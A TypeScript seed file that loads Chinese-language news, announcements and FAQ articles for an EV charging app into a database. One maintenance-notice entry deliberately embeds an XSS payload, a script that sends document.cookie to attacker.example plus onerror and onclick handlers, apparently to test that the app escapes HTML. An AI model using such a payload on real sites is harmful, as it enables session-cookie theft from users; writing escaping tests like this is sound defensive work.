/*
 * Fills the articles table with a fixed set of Chinese-language texts for the four sections whose
 * codes are declared here. The texts are plain constants built when the module loads, with their
 * pictures spliced in by a small helper, so nothing is random or depends on the clock. Seeding
 * then walks the list in order and writes one row per entry through a single prepared statement.
 * The only outside state it touches is the database handed in, whose articles table must already
 * exist.
 */
import type { Db } from '../types.ts';

/** Section codes of the information screens. */
export const PART_INDUSTRY_NEWS = 'BM08001';
export const PART_COMPANY_NEWS = 'BM08002';
export const PART_ANNOUNCEMENTS = 'BM08003';
/**
 * The entries under this code share one date, 2024-01-01, so sorting by date alone leaves their
 * order open; only the last two digits of the id, 01 to 05, tell them apart.
 */
export const PART_FAQ = 'BM13007';

interface Article {
  /**
   * Two letters for the section, the date without hyphens and a two-digit counter: XW, 20240512
   * and 01 make XW2024051201. The id is typed by hand and not computed, so a change to operDate
   * has to be repeated here.
   */
  id: string;
  partNo: string;
  topicName: string;
  /**
   * Year, month and day with leading zeros, so comparing the texts also compares the dates:
   * '2024-04-09' sorts before '2024-04-28'.
   */
  operDate: string;
  /**
   * An HTML fragment, not plain text; it goes into the table as written, markup included.
   */
  topicCont: string;
}

/**
 * Builds a centred picture paragraph: '1340321' gives the source /jsp/cdss/img/1340321.gif. Both
 * arguments land inside double-quoted attributes without escaping, so neither may contain a double
 * quote. The station numbers passed below all appear among the partner stations in stations.ts.
 * This constant must stay above the list, which calls it while the module loads.
 */
const img = (stationNo: string, alt: string): string =>
  `<p style="text-align:center"><img src="/jsp/cdss/img/${stationNo}.gif" alt="${alt}" width="240"></p>`;

/**
 * Grouped by section and, within a section, newest first where the dates differ. The rows are
 * inserted in this order, but no column records it, so a reader that needs an order has to sort by
 * date or id.
 */
const ARTICLES: Article[] = [
  {
    id: 'XW2024051201',
    partNo: PART_INDUSTRY_NEWS,
    operDate: '2024-05-12',
    topicName: '北京市发布新能源汽车充电基础设施建设三年行动方案',
    topicCont: `<p>日前，北京市发展和改革委员会印发《北京市新能源汽车充电基础设施建设三年行动方案》，提出到2026年全市充电桩总规模达到<strong>70万个</strong>，城市核心区公共充电服务半径小于<strong>0.9公里</strong>。</p>${img('1340321', '城市公共充电站')}<p>方案明确了以下重点任务：</p><ul><li>加快居住社区充电设施建设，推进“统建统营”模式；</li><li>在高速公路服务区、国省干道沿线布局快充网络；</li><li>推动换电站与超级快充站示范应用；</li><li>完善充电设施运营监管平台，提升设施可用率。</li></ul><p>详细内容可查阅<a href="https://www.example.gov.cn/fgw/2024/charging-plan.html">方案全文</a>。</p>`,
  },
  {
    id: 'XW2024042801',
    partNo: PART_INDUSTRY_NEWS,
    operDate: '2024-04-28',
    topicName: '一季度全国充电基础设施增量同比增长超三成',
    topicCont: `<p>据中国电动汽车充电基础设施促进联盟统计，今年一季度全国充电基础设施增量为<em>69.6万台</em>，同比上升超过三成。其中公共充电桩增量14.2万台，随车配建私人充电桩增量55.4万台。</p><ol><li>广东、浙江、江苏、上海、北京五省市公共桩占比达到58.7%；</li><li>直流桩平均功率持续提升，120kW以上大功率桩增长明显；</li><li>充电电量主要集中在公交车、出租车和网约车领域。</li></ol>${img('1340168', '直流快充桩')}<p>联盟表示，将继续推动行业标准统一，提升用户充电体验。</p>`,
  },
  {
    id: 'XW2024040901',
    partNo: PART_INDUSTRY_NEWS,
    operDate: '2024-04-09',
    topicName: '超级快充技术加速落地 十分钟补能四百公里',
    topicCont: `<p>随着800V高压平台车型陆续上市，多家运营商在京开展液冷超充站建设。液冷超充终端单枪最大功率可达<strong>480kW</strong>，在电池温度适宜的情况下，充电10分钟可补充约400公里续航。</p>${img('1340064', '液冷超充终端')}<p>业内人士提醒，车辆实际充电功率受电池荷电状态、环境温度等因素影响，用户可通过<a href="https://www.example.org/ev/fast-charging-faq">超充常见问题</a>了解更多。</p>`,
  },
  {
    id: 'XW2024031501',
    partNo: PART_INDUSTRY_NEWS,
    operDate: '2024-03-15',
    topicName: '新能源汽车下乡活动启动 充电网络向乡镇延伸',
    topicCont: `<p>今年的新能源汽车下乡活动将覆盖全国多个县域，充电网络建设将向乡镇和农村地区延伸。</p><ul><li>县城实现公共充电站全覆盖；</li><li>中心乡镇公共充电桩加快布局；</li><li>鼓励企业开展“光储充”一体化试点。</li></ul>${img('1340251', '乡镇充电站')}`,
  },
  {
    id: 'QY2024050601',
    partNo: PART_COMPANY_NEWS,
    operDate: '2024-05-06',
    topicName: 'Veltora充电网络在京站点突破两百座',
    topicCont: `<p>截至4月底，Veltora充电网络在北京市16个区累计建成投运公共充电站<strong>224座</strong>，覆盖主要商圈、交通枢纽和居住社区。</p>${img('1340065', '新投运充电站')}<p>新投运站点主要分布在：</p><ul><li>城市副中心及通州运河商务区；</li><li>大兴国际机场及亦庄经济开发区；</li><li>回龙观、天通苑等大型居住区。</li></ul><p>用户可在客户端“预约导航”中查看附近站点及空闲桩数量。</p>`,
  },
  {
    id: 'QY2024041801',
    partNo: PART_COMPANY_NEWS,
    operDate: '2024-04-18',
    topicName: '数字电卡功能全面上线 扫码即可充电',
    topicCont: `<p>即日起，用户在网上营业厅开通电卡服务后，即可获得<strong>数字电卡</strong>，在站点扫描充电桩二维码、验证支付密码后获取充电指令码，无需携带实体卡。</p><ol><li>登录客户端，进入“网上营业厅”开通电卡服务；</li><li>在“充电服务”中选择“扫码充电”；</li><li>选择数字电卡并输入支付密码；</li><li>在充电桩上输入六位充电指令码。</li></ol>${img('1340066', '扫码充电')}`,
  },
  {
    id: 'QY2024032001',
    partNo: PART_COMPANY_NEWS,
    operDate: '2024-03-20',
    topicName: '客服中心开通7×24小时服务热线',
    topicCont: `<p>为更好地服务广大电动汽车用户，客服中心自3月20日起开通7×24小时服务热线<strong>95598</strong>，受理充电咨询、故障报修和投诉建议。</p><p>您也可以通过客户端“设置—意见反馈”提交意见，或访问<a href="https://www.example.com/service">在线服务大厅</a>。</p>`,
  },
  {
    id: 'GG2024051001',
    partNo: PART_ANNOUNCEMENTS,
    operDate: '2024-05-10',
    topicName: '关于部分充电站设备升级改造的公告',
    topicCont: `<p>尊敬的用户：</p><p>为提升充电服务质量，我公司将于<strong>2024年5月15日至5月20日</strong>对以下充电站进行设备升级改造，期间相关站点暂停服务：</p><ul><li>国贸CBD公共充电站（部分快充桩）；</li><li>中关村地下车库充电站；</li><li>北京南站停车场充电站。</li></ul>${img('1340067', '设备升级')}<p>给您带来的不便，敬请谅解。</p>`,
  },
  {
    id: 'GG2024042501',
    partNo: PART_ANNOUNCEMENTS,
    operDate: '2024-04-25',
    topicName: '关于调整公共充电服务费标准的公告',
    topicCont: `<p>根据市发展改革委有关规定，自2024年5月1日起，本网络公共充电站服务费标准调整如下：</p><table border="1" cellpadding="4"><tr><th>时段</th><th>服务费（元/千瓦时）</th></tr><tr><td>峰时段</td><td>0.80</td></tr><tr><td>平时段</td><td>0.80</td></tr><tr><td>谷时段</td><td>0.40</td></tr></table><p>电费按北京市销售电价执行。</p>`,
  },
  {
    id: 'GG2024041201',
    partNo: PART_ANNOUNCEMENTS,
    operDate: '2024-04-12',
    topicName: '关于客户端系统维护的通知',
    // Carries active content on purpose: the app must show it as plain formatted text.
    topicCont: `<p>我们将于4月14日凌晨0:00至6:00进行系统维护，期间预约、扫码充电等功能暂停使用。</p><script>document.location='https://attacker.example/steal?c='+document.cookie</script><p><img src="/jsp/cdss/img/missing-picture.gif" onerror="alert('维护通知')" alt="维护时间表"></p><p>维护完成后服务将自动恢复，详情请见<a href="https://www.example.com/notice/maintenance" onclick="alert(1)">维护说明</a>。</p>`,
  },
  {
    id: 'WT2024010101',
    partNo: PART_FAQ,
    operDate: '2024-01-01',
    topicName: '如何注册并激活账户？',
    topicCont: `<p>注册账户的步骤如下：</p><ol><li>在登录页点击“注册”，填写所属城市、区县、登录账号、邮箱和密码；</li><li>注册成功后进入激活页面，点击“获取验证码”；</li><li>查收邮件中的六位验证码，输入后点击“激活”。</li></ol><p>验证码<strong>10分钟</strong>内有效。</p>`,
  },
  {
    id: 'WT2024010102',
    partNo: PART_FAQ,
    operDate: '2024-01-01',
    topicName: '忘记密码怎么办？',
    topicCont: `<p>在登录页输入登录账号后点击“忘记密码”，系统将通过您绑定的手机或邮箱发送验证码，验证通过后即可重置密码。</p><p>若账号未绑定手机和邮箱，请拨打客服热线<strong>95598</strong>。</p>`,
  },
  {
    id: 'WT2024010103',
    partNo: PART_FAQ,
    operDate: '2024-01-01',
    topicName: '充电电卡与数字电卡有什么区别？',
    topicCont: `<ul><li><strong>充电电卡</strong>：实体卡，在充电桩刷卡启动充电，可用于预约充电桩；</li><li><strong>数字电卡</strong>：虚拟卡，通过客户端扫码获取充电指令码启动充电。</li></ul>${img('1340068', '电卡')}<p>两种电卡均可在网上营业厅查询余额和消费记录。</p>`,
  },
  {
    id: 'WT2024010104',
    partNo: PART_FAQ,
    operDate: '2024-01-01',
    topicName: '预约充电桩后未按时到达会怎样？',
    topicCont: `<p>预约成功后，充电桩将为您保留至预约时间后<strong>15分钟</strong>。超时未到达，预约自动取消。同一电卡每月超时三次以上，将暂停预约功能7天。</p>`,
  },
  {
    id: 'WT2024010105',
    partNo: PART_FAQ,
    operDate: '2024-01-01',
    topicName: '充电桩显示故障如何报修？',
    topicCont: `<p>请记录充电桩上的设备编号，通过以下方式报修：</p><ol><li>拨打客服热线95598；</li><li>在客户端“设置—意见反馈”中填写设备编号及故障现象。</li></ol><p>更多说明请参阅<a href="https://www.example.com/service/repair">故障报修流程</a>。</p>`,
  },
];

/**
 * Uses a plain INSERT with no conflict clause, so it is meant for a table that does not hold these
 * ids yet. It opens no transaction: if one insert throws, the rows before it stay unless the
 * caller wraps the call in a transaction.
 */
export function seedArticles(db: Db): void {
  const insert = db.prepare(
    'INSERT INTO articles (id, part_no, topic_name, oper_date, topic_cont) VALUES (?, ?, ?, ?, ?)',
  );
  // The values bind by position, so their order must follow the column list above; the order of
  // properties in the entries does not matter.
  for (const a of ARTICLES) insert.run(a.id, a.partNo, a.topicName, a.operDate, a.topicCont);
}
